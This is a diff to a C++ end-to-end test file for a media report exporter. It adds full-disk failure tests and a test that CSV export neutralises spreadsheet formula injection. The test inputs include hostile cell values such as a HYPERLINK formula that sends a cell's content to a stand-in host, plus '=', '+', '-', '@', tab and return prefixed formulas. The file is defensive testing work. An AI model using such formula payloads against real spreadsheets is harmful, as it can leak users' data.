@@ -1,8 +1,11 @@
 // A small shoot exported in every format with stills grabbed by ffmpeg, checked with poppler,
-// Python's HTML and CSV readers, a JSON parser and ffprobe.
+// Python's HTML and CSV readers, a JSON parser and ffprobe; exports that fail on a full disk, and
+// outside texts that a spreadsheet would run as formulas.
 #include "Services/Reports/ExportService.h"
 #include "Services/Reports/ReportValueLines.h"
+#include "Support/NativeFiles.h"
 
+#include "FileSizeLimit.h"
 #include "Fixtures.h"
 #include "GuiTestEnvironment.h"
 #include "HtmlChecks.h"
@@ -14,8 +17,14 @@
 #include <QImage>
 #include <QUrl>
 
+#include <algorithm>
+#include <fstream>
 #include <map>
 #include <sstream>
+
+#include <sys/mount.h>
+#include <sys/statvfs.h>
+#include <unistd.h>
 
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
@@ -97,7 +106,341 @@ std::map<QRgb, int> renderedColorCounts(const fs::path& pdf, const fs::path& fol
     return counts;
 }
 
+// The file names of a folder, sorted.
+std::vector<std::string> names(const fs::path& folder) {
+    std::vector<std::string> out;
+    for (const auto& entry : fs::directory_iterator(folder))
+        out.push_back(entry.path().filename().string());
+    std::sort(out.begin(), out.end());
+    return out;
+}
+
+// The stills an HTML report names, sorted.
+std::vector<std::string> stillsNamedBy(const fs::path& html) {
+    std::vector<std::string> out;
+    const auto parsed = kbtest::parseHtml(html);
+    EXPECT_TRUE(parsed);
+    if (parsed)
+        for (const auto& attr : (*parsed)["attrs"])
+            if (attr[0] == "img" && attr[1] == "src") {
+                const std::string src =
+                    QUrl::fromPercentEncoding(QByteArray::fromStdString(attr[2])).toStdString();
+                if (src.starts_with("stills/"))
+                    out.push_back(src.substr(7));
+            }
+    std::sort(out.begin(), out.end());
+    out.erase(std::unique(out.begin(), out.end()), out.end());
+    return out;
+}
+
+// A small shoot scanned twice: the second scan of the same card (new clip ids, so other still names)
+// has one clip more. Stills are grabbed small, so every report file outweighs every still.
+struct TwoScans {
+    ProductionInfo production;
+    CameraReport earlier, later;
+    std::string title;
+
+    explicit TwoScans(const fs::path& dir) : earlier(kbtest::makeReport({})), later(kbtest::makeReport({})) {
+        const fs::path media =
+            kbtest::makeClip(dir / "media" / "A001C001.mov", {"-c:v", "libx264", "-pix_fmt", "yuv420p"}, 1.5,
+                             "160x90", 24, false);
+        production.reportName = "Tag 3 \u2013 \u00DCber";
+        production.logoPath = (dir / "logo.png").string();
+        EXPECT_EQ(kbtest::runProgram({"ffmpeg", "-nostdin", "-loglevel", "error", "-y", "-f", "lavfi", "-i",
+                                      "color=c=orange:s=64x64", "-frames:v", "1", *production.logoPath}),
+                  0);
+        std::vector<ClipMetadata> clips;
+        for (int i = 1; i <= 3; ++i) {
+            const std::string name = "A001C00" + std::to_string(i);
+            clips.push_back(kbtest::videoClip(name + ".mov"));
+            clips.back().thumbnailPaths = grabStills(media, dir / "cache" / name, name);
+        }
+        earlier = kbtest::makeReport({clips[0], clips[1]}, production);
+        for (auto& clip : clips)
+            clip.id = Uuid::random();
+        later = kbtest::makeReport(clips, production);
+        title = ExportService::sanitized(earlier.displayTitle());
+    }
+};
+
+const std::set<ExportFormat> kAllFormats{ExportFormat::html, ExportFormat::pdf, ExportFormat::csv,
+                                         ExportFormat::json};
+
+// A tmpfs of `bytes` on `folder` while it lives: a file system that really fills up.
+class SmallFileSystem {
+public:
+    SmallFileSystem(const fs::path& folder, std::size_t bytes) : folder_(folder) {
+        fs::create_directories(folder);
+        const std::string options = "size=" + std::to_string(bytes);
+        mounted_ = ::mount("tmpfs", folder.c_str(), "tmpfs", 0, options.c_str()) == 0;
+    }
+    ~SmallFileSystem() {
+        if (mounted_)
+            ::umount2(folder_.c_str(), MNT_DETACH);
+    }
+    bool mounted() const { return mounted_; }
+    std::uintmax_t available() const {
+        struct statvfs st {};
+        return ::statvfs(folder_.c_str(), &st) == 0 ? std::uintmax_t(st.f_bavail) * st.f_frsize : 0;
+    }
+
+private:
+    fs::path folder_;
+    bool mounted_ = false;
+};
+
 } // namespace
+
+// A full disk at each file an export writes: the error names that file and the system's reason, and
+// the earlier set (reports, stills, logo, contact sheet) stays byte for byte with no temporary left.
+// Put in place whole at last, the stills folder holds exactly the stills the pages name.
+TEST_F(ExportEndToEndTest, FullDiskAtEachFileKeepsTheEarlierSet) {
+    if (auto tool = kbtest::missingTool({"ffmpeg", "python3", "pdfinfo"}))
+        GTEST_SKIP() << *tool << " missing";
+    kbtest::TempDir dir;
+    kbtest::TemporaryFolder temporary(dir / "tmp");
+    const TwoScans scans(dir.path());
+    const ExportService service;
+    service.exportReport(scans.earlier, kAllFormats, dir / "out");
+    service.exportContactSheet(scans.earlier, dir / "out");
+    const fs::path folder = dir / "out" / scans.title;
+    const auto before = kbtest::folderSnapshot(dir / "out");
+
+    // What the later set's files weigh, from the same export into another folder.
+    service.exportReport(scans.later, kAllFormats, dir / "dry");
+    service.exportContactSheet(scans.later, dir / "dry");
+    const fs::path dry = dir / "dry" / scans.title;
+    const auto size = [&](const fs::path& name) { return rlim_t(fs::file_size(dry / name)); };
+    rlim_t smallestStill = RLIM_INFINITY, largestStill = 0;
+    for (const auto& entry : fs::directory_iterator(dry / "stills")) {
+        smallestStill = std::min<rlim_t>(smallestStill, entry.file_size());
+        largestStill = std::max<rlim_t>(largestStill, entry.file_size());
+    }
+    const rlim_t logo = size(ReportLines::reportLogoName(*scans.production.logoPath));
+    const std::string& title = scans.title;
+
+    struct Case {
+        const char* name;
+        std::set<ExportFormat> formats;
+        bool contactSheet;
+        std::string failing; // the first file of the export that does not fit under the limit
+        rlim_t limit;
+    };
+    const std::set<ExportFormat> data{ExportFormat::csv, ExportFormat::json};
+    const Case cases[] = {
+        {"a still", kAllFormats, false, "stills/", smallestStill - 1},
+        {"HTML", kAllFormats, false, title + ".html", std::max(largestStill, logo)},
+        {"PDF", kAllFormats, false, title + ".pdf", std::max({largestStill, logo, size(title + ".html")})},
+        {"CSV", data, false, title + ".csv", size(title + ".csv") - 1},
+        {"JSON", data, false, title + ".json", size(title + ".csv")},
+        {"contact sheet", {}, true, title + " Contact Sheet.pdf", largestStill},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        if (c.failing != "stills/")
+            ASSERT_GT(size(c.failing), c.limit);
+        std::string message;
+        {
+            kbtest::FileSizeLimit limit(c.limit);
+            try {
+                if (c.contactSheet)
+                    service.exportContactSheet(scans.later, dir / "out");
+                else
+                    service.exportReport(scans.later, c.formats, dir / "out");
+            } catch (const std::exception& error) {
+                message = error.what();
+            }
+        }
+        EXPECT_TRUE(message.starts_with("Could not write " + NativeFiles::displayName(folder / c.failing)))
+            << message;
+        EXPECT_TRUE(message.ends_with(": File too large")) << message;
+        EXPECT_EQ(kbtest::folderSnapshot(dir / "out"), before);
+        EXPECT_TRUE(fs::is_empty(dir / "tmp"));
+    }
+
+    const auto files = service.exportReport(scans.later, kAllFormats, dir / "out");
+    ASSERT_EQ(files.size(), 4u);
+    EXPECT_EQ(names(folder / "stills"), stillsNamedBy(files[0]));
+    EXPECT_EQ(names(folder / "stills"), names(dry / "stills"));
+    EXPECT_EQ(names(folder / "stills").size(), 9u);
+    const fs::path sheet = service.exportContactSheet(scans.later, dir / "out");
+    EXPECT_EQ(kbtest::pdfInfo(files[1]).title, scans.production.reportName);
+    EXPECT_EQ(kbtest::pdfInfo(sheet).title, scans.production.reportName + " Contact Sheet");
+}
+
+// The same on a file system that really fills up (a small tmpfs; mounting one needs root): "No space
+// left on device" for the still or the PDF that did not fit, and the earlier set as it was.
+TEST_F(ExportEndToEndTest, FullFileSystemKeepsTheEarlierSet) {
+    if (auto tool = kbtest::missingTool({"ffmpeg", "python3"}))
+        GTEST_SKIP() << *tool << " missing";
+    if (::geteuid() != 0)
+        GTEST_SKIP() << "mounting a small file system needs root";
+    kbtest::TempDir dir;
+    kbtest::TemporaryFolder temporary(dir / "tmp");
+    const TwoScans scans(dir.path());
+    const ExportService service;
+    SmallFileSystem disk(dir / "disk", 4 << 20);
+    if (!disk.mounted())
+        GTEST_SKIP() << "tmpfs cannot be mounted here";
+    service.exportReport(scans.earlier, kAllFormats, dir / "disk");
+    const fs::path folder = dir / "disk" / scans.title;
+    const auto before = kbtest::folderSnapshot(folder);
+
+    // Room for the later set's stills and logo (in whole pages), but not for its PDF.
+    service.exportReport(scans.later, {ExportFormat::pdf}, dir / "dry");
+    std::uintmax_t assets = 0;
+    for (const auto& entry : fs::recursive_directory_iterator(dir / "dry" / scans.title))
+        if (entry.is_regular_file() && entry.path().extension() != ".pdf")
+            assets += (entry.file_size() + 4095) / 4096 * 4096;
+    const std::uintmax_t pdf = fs::file_size(dir / "dry" / scans.title / (scans.title + ".pdf"));
+    ASSERT_GT(pdf, 2 * 4096u);
+
+    struct Case {
+        const char* name;
+        std::set<ExportFormat> formats;
+        std::string failing;
+        std::uintmax_t room;
+    };
+    for (const Case& c :
+         {Case{"no room", kAllFormats, "stills/", 0},
+          Case{"room for the stills", {ExportFormat::pdf}, scans.title + ".pdf", assets + 4096}}) {
+        SCOPED_TRACE(c.name);
+        {
+            std::ofstream filler(dir / "disk" / "filler", std::ios::binary);
+            filler << std::string(disk.available() - c.room, '\0');
+        }
+        std::string message;
+        try {
+            service.exportReport(scans.later, c.formats, dir / "disk");
+        } catch (const std::exception& error) {
+            message = error.what();
+        }
+        EXPECT_TRUE(message.starts_with("Could not write " + NativeFiles::displayName(folder / c.failing)))
+            << message;
+        EXPECT_TRUE(message.ends_with(": No space left on device")) << message;
+        EXPECT_EQ(kbtest::folderSnapshot(folder), before);
+        EXPECT_EQ(names(dir / "disk"), (std::vector<std::string>{scans.title, "filler"}));
+        fs::remove(dir / "disk" / "filler");
+    }
+    const auto files = service.exportReport(scans.later, kAllFormats, dir / "disk");
+    EXPECT_EQ(names(folder / "stills"), stillsNamedBy(files[0]));
+}
+
+// Outside texts that a spreadsheet would run as formulas (a clip name with a HYPERLINK, camera, reel and
+// slate texts beginning with = + - @, a tab or a return): Python's csv module reads every one of them
+// back from the CSV as text behind a quote mark, and no other cell gets one (the numbers the report
+// formats itself, a negative one included, stay as they are). The JSON keeps the exact texts, the
+// HTML and the PDF show them unchanged, and LibreOffice, where it is installed, evaluates none of them.
+TEST_F(ExportEndToEndTest, FormulaTextsStayTextInTheCSV) {
+    if (auto tool = kbtest::missingTool({"python3", "pdftotext"}))
+        GTEST_SKIP() << *tool << " missing";
+    kbtest::TempDir dir;
+    const std::string hyperlink = "=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov";
+    struct Hostile {
+        std::string name;
+        void (*set)(ClipMetadata&);
+    };
+    const Hostile clips[] = {
+        {hyperlink, [](ClipMetadata& c) { c.camera.manufacturer = "=1+1"; }},
+        {"+A001C002.mov", [](ClipMetadata& c) { c.reelName = "-A002"; }},
+        {"-A001C003.mov", [](ClipMetadata& c) { c.lens.model = "@SUM(1;2)"; }},
+        {"@A001C004.mov", [](ClipMetadata& c) { c.recording.iso = "\t=2+2"; }},
+        {"\tA001C005.mov", [](ClipMetadata& c) { c.camera.serialNumber = "\r=3+3"; }},
+        {"A001C006.mov",
+         [](ClipMetadata& c) {
+             c.timecodeInfo = ClipTimecode{};
+             c.timecodeInfo->fps = -25; // a number the report formats: it stays a number
+             c.audioChannels = 2;
+         }},
+    };
+    std::vector<ClipMetadata> list;
+    for (const Hostile& h : clips) {
+        list.push_back(kbtest::videoClip(h.name));
+        h.set(list.back());
+    }
+    ProductionInfo production;
+    production.reportName = "Formulas";
+    const auto files =
+        ExportService().exportReport(kbtest::makeReport(list, production), kAllFormats, dir / "out");
+    ASSERT_EQ(files.size(), 4u);
+
+    // Each CSV cell against the JSON's exact text of the same clip and field.
+    static const char* script = R"(
+import csv, json, sys
+rows = list(csv.reader(open(sys.argv[1], newline='', encoding='utf-8')))
+doc = json.load(open(sys.argv[2], encoding='utf-8'))
+numbers = set(sys.argv[3].split(','))
+def plain_number(t):
+    t = t[1:] if t[:1] in '+-' else t
+    whole, _, part = t.partition('.')
+    return whole.isdigit() and (part.isdigit() or not _)
+wrong, guarded = [], 0
+ids = [f['id'] for f in doc['fields']]
+for row, clip in zip(rows[1:], doc['clips']):
+    for cell, field in zip(row, ids):
+        text = clip['values'][field]
+        formula = text[:1] in ('=', '+', '-', '@', '\t', '\r') and not (field in numbers and plain_number(text))
+        guarded += formula
+        if cell != ("'" + text if formula else text):
+            wrong.append([field, text, cell])
+print(json.dumps({'rows': len(rows), 'columns': len(ids), 'wrong': wrong, 'guarded': guarded,
+                  'names': [clip['values']['fileName'] for clip in doc['clips']],
+                  'fps': [r[ids.index('timecodeFPS')] for r in rows[1:]]}))
+)";
+    std::string out;
+    ASSERT_EQ(kbtest::runProgram({"python3", "-c", script, files[2].string(), files[3].string(),
+                                  "videoResolution,videoAspect,videoDesqueeze,videoFrameRate,videoDuration,"
+                                  "timecodeFPS,audioChannels,fileSize,fileCreated,fileModified"},
+                                 &out),
+              0);
+    const auto checked = nlohmann::json::parse(out);
+    EXPECT_EQ(checked["rows"], list.size() + 1);
+    EXPECT_EQ(checked["columns"], metadataDisplayFieldCount);
+    EXPECT_TRUE(checked["wrong"].empty()) << checked["wrong"].dump();
+    // Five hostile names and five hostile camera, reel, lens and ISO texts; nothing else.
+    EXPECT_EQ(checked["guarded"], 10);
+    EXPECT_EQ(checked["names"][0], hyperlink);
+    EXPECT_EQ(checked["fps"][5], "-25");
+
+    const auto html = kbtest::parseHtml(files[0]);
+    ASSERT_TRUE(html);
+    const auto shown = [&](const std::string& start) {
+        return std::any_of((*html)["texts"].begin(), (*html)["texts"].end(), [&](const auto& text) {
+            return text.template get<std::string>().starts_with(start);
+        });
+    };
+    EXPECT_TRUE(shown("+A001C002"));
+    EXPECT_TRUE(shown("-A002 - 1 clip - "));
+    EXPECT_TRUE(shown("=1+1"));
+    EXPECT_NE(kbtest::pdfText(files[1]).find("-A002 - 1 clip - "), std::string::npos);
+
+    if (!kbtest::haveTool("soffice"))
+        return; // LibreOffice is not part of the build's dependencies
+    // Imported with formula evaluation on and saved again as CSV, every guarded cell is still its text.
+    const fs::path converted = dir / "converted";
+    ASSERT_EQ(
+        kbtest::runProgram({"soffice", "-env:UserInstallation=file://" + (dir / "profile").string(),
+                            "--headless", "--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,-1,true",
+                            "--convert-to", "csv", "--outdir", converted.string(), files[2].string()}),
+        0);
+    const std::vector<fs::path> saved(fs::directory_iterator(converted), fs::directory_iterator{});
+    ASSERT_EQ(saved.size(), 1u);
+    static const char* compare = R"(
+import csv, json, sys
+ours = list(csv.reader(open(sys.argv[1], newline='', encoding='utf-8')))
+theirs = list(csv.reader(open(sys.argv[2], newline='', encoding='utf-8')))
+guarded = [(r, c) for r, row in enumerate(ours) for c, cell in enumerate(row) if cell.startswith("'")]
+same = lambda a, b: a.replace('\r', '\n') == b.replace('\r', '\n')  # it saves a return as a line feed
+print(json.dumps({'guarded': len(guarded), 'changed': [[ours[r][c], theirs[r][c]] for r, c in guarded
+                                                       if not same(theirs[r][c], ours[r][c])]}))
+)";
+    std::string comparison;
+    ASSERT_EQ(
+        kbtest::runProgram({"python3", "-c", compare, files[2].string(), saved[0].string()}, &comparison), 0);
+    const auto evaluated = nlohmann::json::parse(comparison);
+    EXPECT_EQ(evaluated["guarded"], 10);
+    EXPECT_TRUE(evaluated["changed"].empty()) << evaluated["changed"].dump();
+}
 
 // The stills' JPEG copies go into both PDFs byte for byte, and so does a grey JPEG logo; a JPEG logo
 // the PDF cannot carry as it is (bytes after its end marker) is drawn decoded, as before.
@@ -275,13 +618,15 @@ TEST_F(ExportEndToEndTest, EveryFormatWithRealStills) {
     EXPECT_GE(info.pages, 1);
     EXPECT_EQ(info.pageSize.substr(0, 13), "595 x 842 pts");
     const std::string text = kbtest::pdfText(files[1]);
-    for (const char* expected :
-         {"Day 2 / Unit \"B\"", "A001C001", "Sound <1>", "/media/x.mov: unreadable", "CARD_B - 1 clips"})
+    for (const char* expected : {"Day 2 / Unit \"B\"", "A001C001", "Sound <1>", "/media/x.mov: unreadable",
+                                 "CARD_B - 1 clip - ", "CARD_A - 2 clips - "})
         EXPECT_NE(text.find(expected), std::string::npos) << expected;
     std::string list;
     kbtest::runProgram({"pdfimages", "-list", files[1].string()}, &list);
     EXPECT_EQ(std::count(list.begin(), list.end(), '\n'), 2 + 6 + 1); // six stills and the logo, once each
+    EXPECT_EQ(info.title, "Day 2 / Unit \"B\"");
     EXPECT_EQ(kbtest::pdfInfo(sheet).pages, 1);
+    EXPECT_EQ(kbtest::pdfInfo(sheet).title, "Day 2 / Unit \"B\" Contact Sheet");
     EXPECT_NE(kbtest::pdfText(sheet).find("Project: Kestrel & Co"), std::string::npos);
 
     // CSV read back by Python, JSON by a parser.
